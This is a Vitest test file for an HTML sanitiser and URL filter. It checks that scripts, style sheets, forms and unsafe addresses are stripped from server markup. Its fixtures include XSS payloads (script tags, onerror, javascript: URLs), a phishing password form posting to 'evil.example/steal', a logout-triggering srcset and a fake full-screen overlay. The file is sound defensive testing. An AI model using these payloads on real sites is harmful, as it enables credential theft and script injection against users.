/*
 * Checks which server markup survives sanitising and which is removed. The markup cases parse the
 * sanitised text back into a detached element and query that, so they depend on a DOM that is set
 * up before the first case. They also need the sanitiser to have arrived, since `sanitizeHtml`
 * gives an empty text until then. The address rule is tested both through the markup and directly.
 */
import { beforeAll, describe, expect, it } from 'vitest'
import { installBrowserLikeDom } from '@/test/browserLikeDom'
import { safeHttpUrl, sanitizeHtml } from './sanitize'

// the sanitiser needs a DOM that behaves as a browser's (see the helper)
beforeAll(installBrowserLikeDom)

/**
 * Parsing the result again lets the cases ask about elements and attributes instead of comparing
 * text, whose quoting or attribute order may vary.
 */
function parsed(markup: unknown): HTMLElement {
  const box = document.createElement('div')
  box.innerHTML = sanitizeHtml(markup)
  return box
}

describe('sanitizeHtml', () => {
  it('keeps text structure, links, lists, tables and http(s) pictures', () => {
    const box = parsed(
      '<h3>标题</h3><p>一段<b>粗</b><i>斜</i><br>文字</p><ul><li>甲</li></ul><ol><li>乙</li></ol>' +
        '<table><tr><th>列</th></tr><tr><td>值</td></tr></table>' +
        '<a href="https://example.com/a?b=1">链接</a><img src="https://img.example.com/p.png" alt="图">',
    )
    // The tag is passed as the message, so a failure names the element that went missing.
    for (const tag of ['h3', 'p', 'b', 'i', 'br', 'ul', 'ol', 'li', 'table', 'th', 'td'])
      expect(box.querySelector(tag), tag).not.toBeNull()
    expect(box.querySelector('a')?.getAttribute('href')).toBe('https://example.com/a?b=1')
    expect(box.querySelector('img')?.getAttribute('src')).toBe('https://img.example.com/p.png')
    // `textContent` joins the text across the bold and italic elements and adds nothing for the
    // line break, so the paragraph reads as one run.
    expect(box.textContent).toContain('一段粗斜文字')
  })

  it.each([
    [
      'a full-screen fixed block',
      '<div style="position:fixed;inset:0;z-index:9999;background:#fff">登录已过期</div>',
      'div[style]',
    ],
    ['a late style sheet', '<p>正文</p><style>.page-bar{display:none}</style>', 'style'],
    [
      'a style sheet hidden in a body',
      '<div><style>body{visibility:hidden}</style>文字</div>',
      'style',
    ],
    [
      'a fake password form',
      '<form action="https://evil.example/steal"><input type="password" name="pw"><button>确定</button></form>',
      'form, input, button',
    ],
    [
      'loose form controls',
      '<select><option>1</option></select><textarea>x</textarea><input type="text">',
      'select, option, textarea, input',
    ],
    [
      "the app's own overlay class",
      '<div class="van-overlay app-button-primary">点击领取</div>',
      '[class]',
    ],
    [
      'a table background',
      '<table background="x.png"><tr><td background="/api/x">1</td></tr></table>',
      '[background]',
    ],
    [
      "a picture set from the app's origin",
      '<img src="https://img.example.com/a.png" srcset="/api/user/logout.do 1x">',
      '[srcset]',
    ],
    [
      'a script',
      '<p>文字</p><script>alert(1)</script><img src="https://i.example/x.png" onerror="alert(1)">',
      'script, [onerror]',
    ],
  ])('drops %s', (_, markup, selector) => {
    const box = parsed(markup)
    // A selector may list several elements or attributes, and a match on any one of them fails the
    // case. Only absence is tested here; that wanted content survives is covered by the case
    // above.
    expect(box.querySelectorAll(selector)).toHaveLength(0)
  })

  it.each([
    ['x.png'],
    ['/api/user/logout.do'],
    ['//evil.example/p.png'],
    ['javascript:alert(1)'],
    ['data:image/png;base64,AAAA'],
    ['ftp://example.com/p.png'],
  ])('loads no picture from %s, and links nowhere there', (address) => {
    // One address is tried in three places because `src` and `poster` are only removed when not
    // absolute http(s), while `href` is also rewritten to its trimmed form. "//evil.example/p.png"
    // counts as refused since it names no scheme.
    const box = parsed(
      `<img src="${address}" alt="图"><video poster="${address}"></video><a href="${address}">文字</a>`,
    )
    // A removed element counts as having no address, hence the fallback to false; the link below
    // has no such fallback, so it must still exist without its `href`.
    expect(box.querySelector('img')?.hasAttribute('src') ?? false).toBe(false)
    expect(box.querySelector('video')?.hasAttribute('poster') ?? false).toBe(false)
    expect(box.querySelector('a')?.hasAttribute('href')).toBe(false)
    // the link's text stays
    expect(box.textContent).toContain('文字')
  })

  it.each([[undefined], [null], [42], [{}], ['']])('gives nothing for %j', (markup) => {
    // These inputs return before the sanitiser is consulted, so the result does not depend on its
    // having loaded.
    expect(sanitizeHtml(markup)).toBe('')
  })
})

describe('safeHttpUrl', () => {
  it.each([
    [' https://a.example/x ', 'https://a.example/x'],
    ['HTTP://a.example', 'HTTP://a.example'],
    ['/local', ''],
    ['javascript:alert(1)', ''],
    [7, ''],
  ])('%j gives %j', (address, expected) => {
    expect(safeHttpUrl(address)).toBe(expected)
  })
})
